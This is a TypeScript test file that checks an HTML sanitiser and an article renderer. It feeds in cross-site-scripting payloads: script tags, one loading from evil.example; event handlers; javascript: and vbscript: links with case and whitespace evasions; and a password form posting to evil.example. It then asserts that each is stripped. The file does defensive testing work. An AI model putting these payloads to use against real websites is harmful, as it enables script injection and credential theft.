// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from '@/common/sanitize-html'
import { articleHtml } from '@/pages/index/detail/article-html'

/** Renders the sanitised HTML as the rich-text view does and hands back the element to read. */
function rendered(html: string): HTMLElement {
  const host = document.createElement('div')
  host.innerHTML = sanitizeHtml(html)
  return host
}

/**
 * Looks at the descendants of the host, in any letter case, and returns the names found, so a
 * failing comparison shows which handler was left.
 */
function eventAttributes(host: HTMLElement): string[] {
  return [...host.querySelectorAll('*')].flatMap((element) =>
    [...element.attributes].map((attribute) => attribute.name).filter((name) => /^on/i.test(name)),
  )
}

describe('the HTML sanitiser', () => {
  // Each row gives a label, the input and a selector for what must be gone. The character 甲 stands
  // outside the removed element, so finding it shows that the removal did not take its neighbours
  // along.
  it.each([
    ['a script element', '<p>甲</p><script>window.hacked = 1</script>', 'script'],
    ['a script in capitals', '<SCRIPT src="https://evil.example/x.js"></SCRIPT><p>甲</p>', 'script'],
    [
      'a frame with a document of its own',
      '<iframe srcdoc="<script>parent.hacked=1</script>"></iframe><p>甲</p>',
      'iframe',
    ],
    [
      'an SVG with a load handler',
      '<svg onload="window.hacked=1"><circle r="4"></circle></svg><p>甲</p>',
      'svg',
    ],
    ['an object', '<object data="javascript:alert(1)"></object><p>甲</p>', 'object'],
    [
      'a form posting elsewhere',
      '<form action="https://evil.example"><input name="pwd"></form><p>甲</p>',
      'form, input',
    ],
    ['a style sheet', '<style>body{display:none}</style><p>甲</p>', 'style'],
  ])('removes %s and keeps the text around it', (_case, html, selector) => {
    const host = rendered(html)
    expect(host.querySelector(selector)).toBeNull()
    expect(host.textContent).toContain('甲')
  })

  // Only the handlers are judged. Whether the element itself stays, as with `details`, is left
  // open.
  it.each([
    ['onerror on a picture', '<img src="x.png" onerror="window.hacked=1">'],
    ['onclick in capitals', '<p ONCLICK="window.hacked=1">甲</p>'],
    ['onmouseover on a link', '<a href="https://lanfeng.example" onmouseover="window.hacked=1">甲</a>'],
    ['a handler on an unknown tag', '<details open ontoggle="window.hacked=1">甲</details>'],
  ])('removes event handlers: %s', (_case, html) => {
    expect(eventAttributes(rendered(html))).toEqual([])
  })

  // The variants cover mixed case, a leading space and a tab inside the scheme, which browsers
  // drop when they read an address, then other schemes that can carry script.
  it.each([
    'javascript:alert(1)',
    'JaVaScRiPt:alert(1)',
    ' javascript:alert(1)',
    'java\tscript:alert(1)',
    'vbscript:msgbox(1)',
    'data:text/html,<script>alert(1)</script>',
  ])('drops the link target %j', (href) => {
    const link = rendered(`<a href="${href}">链接</a>`).querySelector('a')
    // The fallback makes a missing link look the same as a missing target, so the next line is
    // needed to prove that the link itself and its text remain.
    expect(link?.getAttribute('href') ?? null).toBeNull()
    expect(link?.textContent).toBe('链接')
  })

  it('keeps ordinary links, opening them beside the app', () => {
    const link = rendered('<a href="https://news.example.com/a.html" target="_self">原文</a>').querySelector(
      'a',
    )
    expect(link?.getAttribute('href')).toBe('https://news.example.com/a.html')
    // The input asks for `_self`, so this shows that an existing target is overwritten and not
    // merely filled in when absent.
    expect(link?.getAttribute('target')).toBe('_blank')
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer')
  })

  it('keeps the formatting of an article', () => {
    const host = rendered(
      '<p style="text-align:center"><strong>建议</strong></p><ul><li>华东</li></ul><table><tbody><tr><td colspan="2">价</td></tr></tbody></table>',
    )
    // Compared as exact text: a sanitiser that reformatted the style, for instance by adding a
    // space or semicolon, would fail here.
    expect(host.querySelector('p')?.getAttribute('style')).toBe('text-align:center')
    expect(host.querySelector('strong')?.textContent).toBe('建议')
    expect(host.querySelectorAll('li')).toHaveLength(1)
    expect(host.querySelector('td')?.getAttribute('colspan')).toBe('2')
  })

  it('gives nothing for an empty body', () => {
    expect(sanitizeHtml('')).toBe('')
    // A body that is undefined gives an empty string, so the result can go straight into
    // `innerHTML`.
    expect(sanitizeHtml(undefined)).toBe('')
  })
})

describe('an article body', () => {
  it('keeps the full-width style of the rewrite and the picture source, and loses the handler', () => {
    const host = document.createElement('div')
    // Capitals and single quotes test that the rewrite recognises the picture however it is
    // written. `width:320px` becomes `width:100%;`, and that style must then outlast the
    // sanitising that removes `onerror`.
    host.innerHTML = articleHtml(
      `<p><IMG STYLE='width:320px' src="/app1/files/p.svg" onerror="window.hacked=1"></p>`,
    )
    const picture = host.querySelector('img')
    expect(picture?.getAttribute('style')).toBe('width:100%;')
    expect(picture?.getAttribute('src')).toBe('/app1/files/p.svg')
    expect(eventAttributes(host)).toEqual([])
  })
})
